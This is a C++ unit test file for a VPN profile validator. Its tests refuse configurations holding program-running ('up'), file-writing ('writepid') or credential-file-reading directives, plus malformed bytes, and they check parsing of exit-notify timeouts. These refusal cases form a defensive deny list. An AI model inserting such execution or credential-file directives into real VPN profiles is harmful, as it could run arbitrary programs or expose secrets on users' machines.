       "<connection>\nremote b\xC3\xA9 1194\n</connection>\n", 2,
       outside("0xC3")},
      // A byte order mark only at the very start; a second one is text.
      {"a second byte order mark",
       "\xEF\xBB\xBF\xEF\xBB\xBF"
       "client\n",
       1, outside("0xEF")},
      {"a byte order mark on line 2",
       "client\n\xEF\xBB\xBF"
       "verb 3\n",
       2, outside("0xEF")},
      {"CRLF", "client\r\nremote \xC3\xA9 1\r\n", 2, outside("0xC3")},
  };
  for (const auto& c : kRefused) {
    SCOPED_TRACE(c.name);
    EXPECT_THAT(CheckProfile(c.profile), IsRefusal(Refused(c.line, c.what)));
  }

  const struct {
    std::string_view name;
    std::string profile;
  } kAccepted[] = {
      {"comment lines", "# Z\xC3\xBCrich\n  ; caf\xC3\xA9\nclient\n"},
      {"data", "<ca>\nMII\xC3\xA9\xFF\x80\n</ca>\n"},
      {"credentials", "<auth-user-pass>\nj\xC3\xBCrgen\np\xA0ss\n</auth-user-pass>\n"},
      {"comments and data in a <connection> block",
       "<connection>\nremote a 1194\n# Z\xC3\xBCrich\n<tls-auth>\n\xC3\xA9\n"
       "</tls-auth>\n</connection>\n"},
      {"the byte order mark", "\xEF\xBB\xBF" "client\n"},
      {"tabs", "remote\ta\t1194\t# tab\n"},
  };
  for (const auto& c : kAccepted) {
    SCOPED_TRACE(c.name);
    const absl::Status status = CheckProfile(c.profile);
    EXPECT_TRUE(status.ok()) << status.message();
  }
}

// `auth-user-pass` alone takes its data from an inline block after it, and
// without one asks on a console that the tunnel program does not have.
TEST(CheckProfileTest, AcceptsABareAuthUserPassOnlyWithItsBlockAfterIt) {
  constexpr std::string_view kBlock =
      "<auth-user-pass>\nuser\npass\n</auth-user-pass>\n";
  const std::string block(kBlock);
  const std::string asks =
      "directive 'auth-user-pass' needs its inline <auth-user-pass> block: "
      "the tunnel program cannot ask for the password";
  const struct {
    std::string_view name;
    std::string profile;
    int line;  // 0: accepted
    std::string what;
  } kCases[] = {
      {"alone", "auth-user-pass\n", 1, asks},
      {"among other directives", "client\nauth-user-pass\nverb 3\n", 2, asks},
      {"with a comment", "client\nauth-user-pass # asks\n", 2, asks},
      {"behind setenv opt", "setenv opt auth-user-pass\n", 1, asks},
      {"block first, then the bare directive", block + "auth-user-pass\n", 5,
       asks},
      {"the last of several bare ones counts",
       "auth-user-pass\n" + block + "verb 3\nauth-user-pass\n", 7, asks},
      {"a line of data is no block", "auth-user-pass\n<ca>\n" + block + "</ca>\n",
       1, asks},
      // A refusal of a line of its own comes first: the bare directive is
      // known to offend only at the end.
      {"another refusal later", "auth-user-pass\nup /x\n", 2,
       "directive 'up' runs a program"},
      {"with a file", "auth-user-pass creds.txt\n" + block, 1,
       "directive 'auth-user-pass' reads a file; use an inline "
       "<auth-user-pass> block"},
      {"inside <connection>",
       "<connection>\nremote a 1\nauth-user-pass\n</connection>\n" + block, 3,
       "directive 'auth-user-pass' is not allowed inside a <connection> "
       "block"},
      {"followed by its block", "auth-user-pass\n" + block, 0, ""},
      {"followed by its block further on",
       "client\nauth-user-pass\nverb 3\n<ca>\nMIIB\n</ca>\n" + block, 0, ""},
      {"the block alone", block, 0, ""},
      {"several, then the block", "auth-user-pass\nauth-user-pass\n" + block, 0,
       ""},
      {"behind setenv opt, then the block", "setenv opt auth-user-pass\n" + block,
       0, ""},
      {"CRLF", WithCrLf("auth-user-pass\n" + block), 0, ""},
  };
  for (const auto& c : kCases) {
    SCOPED_TRACE(c.name);
    if (c.line == 0) {
      const absl::Status status = CheckProfile(c.profile);
      EXPECT_TRUE(status.ok()) << status.message();
    } else {
      EXPECT_THAT(CheckProfile(c.profile), IsRefusal(Refused(c.line, c.what)));
    }
  }
}

TEST(CheckProfileTest, QuotesNoProfileTextButShortNames) {
  EXPECT_THAT(CheckProfile("--p@ssword=hunter2\n"),
              IsRefusal(Refused(1,
                                "a directive is written with a leading "
                                "'--'")));
  EXPECT_THAT(CheckProfile("<s%cret-notes>\nhunter2\n"),
              IsRefusal(Refused(1, "a directive is not allowed")));
  // Of a name outside printable ASCII, one byte's value and nothing else.
  EXPECT_THAT(CheckProfile("--p\xC3\xA4ssword=hunter2\n"),
              IsRefusal(Refused(1,
                                "has a byte outside printable ASCII (0xC3), "
                                "which only comments and inline blocks may "
                                "hold")));
  const std::string long_name = "--" + std::string(100, 'x');
  EXPECT_THAT(CheckProfile(long_name),
              IsRefusal(Refused(1,
                                "a directive is written with a leading "
                                "'--'")));
}

TEST(CheckProfileTest, ChecksALargeProfileToTheEnd) {
  std::string profile(kFullProfile);
  std::string data = "<extra-certs>\n";
  while (data.size() < 64 * 1024) {
    data +=
        "MIIKMQIBAzCCCfcGCSqGSIb3DQEHAaCCCegEggnkMIIJ4DCCBJcGCSqGSIb3DQEH\n";
  }
  data += "</extra-certs>\n";
  profile += data;
  ASSERT_TRUE(CheckProfile(profile).ok());
  profile += "writepid /tmp/p\n";
  const int last =
      static_cast<int>(std::count(profile.begin(), profile.end(), '\n'));
  EXPECT_THAT(CheckProfile(profile),
              IsRefusal(Refused(last, "directive 'writepid' writes a file")));
}

// The check's cost grows with the profile's size and with nothing else:
// many lines, many blocks, long words and long data lines each cost a few
// reads per byte.
TEST(CheckProfileTest, ExaminesEachByteAFewTimesOnly) {
  const struct {
    std::string_view name;
    std::string unit;
  } kShapes[] = {
      {"short lines", "verb 3\n"},
      {"empty lines", "\n"},
      {"comments", "# comment\n"},
      {"blocks", "<ca>\nMIIB\n</ca>\n"},
      {"connection blocks",
       "<connection>\nremote a 1\n<tls-auth>\nk\n</tls-auth>\n</connection>\n"},
      {"long data lines", "<ca>\n" + std::string(4000, 'A') + "\n</ca>\n"},
      {"long words", "remote " + std::string(240, 'a') + "\n"},
      {"setenv opt", "setenv opt setenv opt setenv opt verb 3\n"},
      {"quotes", "remote \"a b\" 'c d' \"e\\\\\\\"f\"\n"},
  };
  for (const auto& shape : kShapes) {
    SCOPED_TRACE(shape.name);
    std::string profile;
    while (profile.size() < 128 * 1024) profile += shape.unit;
    CheckStats stats;
    const absl::Status status = CheckProfile(profile, &stats);
    EXPECT_TRUE(status.ok()) << status.message();
    EXPECT_LE(stats.bytes_examined, 8 * profile.size());
    EXPECT_GE(stats.bytes_examined, profile.size());
  }
}

// The wait the service gives the tunnel program to tell the server that it
// leaves: the largest N of any directive line the tunnel program reads, read
// as it reads numbers; never a line of data, never a refused profile.
TEST(ExitNotifySecondsTest, TakesTheLargestDirectiveAsTheTunnelProgramReadsIt) {
  const struct {
    std::string_view name;
    std::string profile;
    int seconds;
  } kCases[] = {
      {"none", "client\nremote a 1194\n", 0},
      {"empty profile", "", 0},
      {"bare directive means 1", "client\nexplicit-exit-notify\n", 1},
      {"bare, with a comment", "explicit-exit-notify # 9\n", 1},
      {"a number", "explicit-exit-notify 5\n", 5},
      {"zero", "explicit-exit-notify 0\n", 0},
      {"the largest of several",
       "explicit-exit-notify 3\n"
       "explicit-exit-notify 7\nexplicit-exit-notify 2\n",
       7},
      {"bare after a larger one",
       "explicit-exit-notify 4\n"
       "explicit-exit-notify\n",
       4},
      {"inside a connection block",
       "explicit-exit-notify 2\n<connection>\nremote a 1194\n"
       "explicit-exit-notify 6\n</connection>\n<connection>\nremote b 1194\n"
       "</connection>\n",
       6},
      {"through setenv opt", "setenv opt explicit-exit-notify 8\n", 8},
      {"quoted", "explicit-exit-notify \"4\"\n", 4},
      {"CRLF", "explicit-exit-notify 3\r\nverb 3\r\n", 3},
      {"byte order mark",
       "\xEF\xBB\xBF"
       "explicit-exit-notify 2\n",
       2},
      {"last line without a line break", "verb 3\nexplicit-exit-notify 9", 9},
      // Numbers as the C library's atoi reads them.
      {"leading digits only", "explicit-exit-notify 12abc\n", 12},
      {"no digits", "explicit-exit-notify abc\n", 0},
      {"a sign", "explicit-exit-notify +3\n", 3},
      {"negative", "explicit-exit-notify -5\n", 0},
      {"blank inside quotes", "explicit-exit-notify \" 6\"\n", 6},
      {"leading zeros", "explicit-exit-notify 0010\n", 10},
      {"further arguments", "explicit-exit-notify 2 9\n", 2},
      {"capped", "explicit-exit-notify 3601\n", kMaxExitNotifySeconds},
      {"absurd digits", "explicit-exit-notify " + std::string(200, '9') + "\n",
       kMaxExitNotifySeconds},
      // Not directives: data, comments, other names.
      {"a line of data", "<ca>\nexplicit-exit-notify 9\n</ca>\n", 0},
      {"data inside a connection block",
       "<connection>\nremote a 1194\n<tls-auth>\nexplicit-exit-notify 9\n"
       "</tls-auth>\n</connection>\n",
       0},
      {"a comment", "# explicit-exit-notify 9\n; explicit-exit-notify 9\n", 0},
      {"another directive's argument", "echo explicit-exit-notify 9\n", 0},
      // A refused profile is never run.
      {"refused profile", "explicit-exit-notify 9\nup /x\n", 0},
      {"refused spelling", "Explicit-Exit-Notify 9\n", 0},
  };
  for (const auto& c : kCases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(ExitNotifySeconds(c.profile), c.seconds);
  }
  // Whole profiles: the UDP one asks for 2 seconds, the others for none.
  EXPECT_EQ(ExitNotifySeconds(kProviderUdpProfile), 2);
  EXPECT_EQ(ExitNotifySeconds(WithCrLf(kProviderUdpProfile)), 2);
  EXPECT_EQ(ExitNotifySeconds(kProviderTcpProfile), 0);
  EXPECT_EQ(ExitNotifySeconds(kFullProfile), 0);
}

TEST(CheckProfileTest, AnswersWhichNamesAndBlocksAreAllowedWhere) {
  constexpr struct {
    std::string_view name;
    bool top_level;
    bool in_connection;
  } kDirectives[] = {
      {"client", true, false},      {"remote", true, true},
      {"tls-auth", true, true},     {"verb", true, false},
      {"up", false, false},         {"show-pkcs11-ids", false, false},
      {"Remote", false, false},     {"--remote", false, false},
      {"connection", false, false}, {"", false, false},
  };
  for (const auto& d : kDirectives) {
    SCOPED_TRACE(d.name);
    EXPECT_EQ(IsAllowedDirective(d.name, Place::kTopLevel), d.top_level);
    EXPECT_EQ(IsAllowedDirective(d.name, Place::kConnection), d.in_connection);
  }
  constexpr struct {
    std::string_view name;
    bool top_level;
    bool in_connection;
  } kBlocks[] = {
      {"ca", true, false},
      {"tls-auth", true, true},
      {"tls-crypt", true, true},
      {"connection", true, false},
      {"verb", false, false},
      {"up", false, false},
      {"auth-user-pass", true, false},
  };
  for (const auto& b : kBlocks) {
    SCOPED_TRACE(b.name);
    EXPECT_EQ(IsAllowedInlineBlock(b.name, Place::kTopLevel), b.top_level);
    EXPECT_EQ(IsAllowedInlineBlock(b.name, Place::kConnection),
              b.in_connection);
  }
}

}  // namespace
}  // namespace kavo::profile
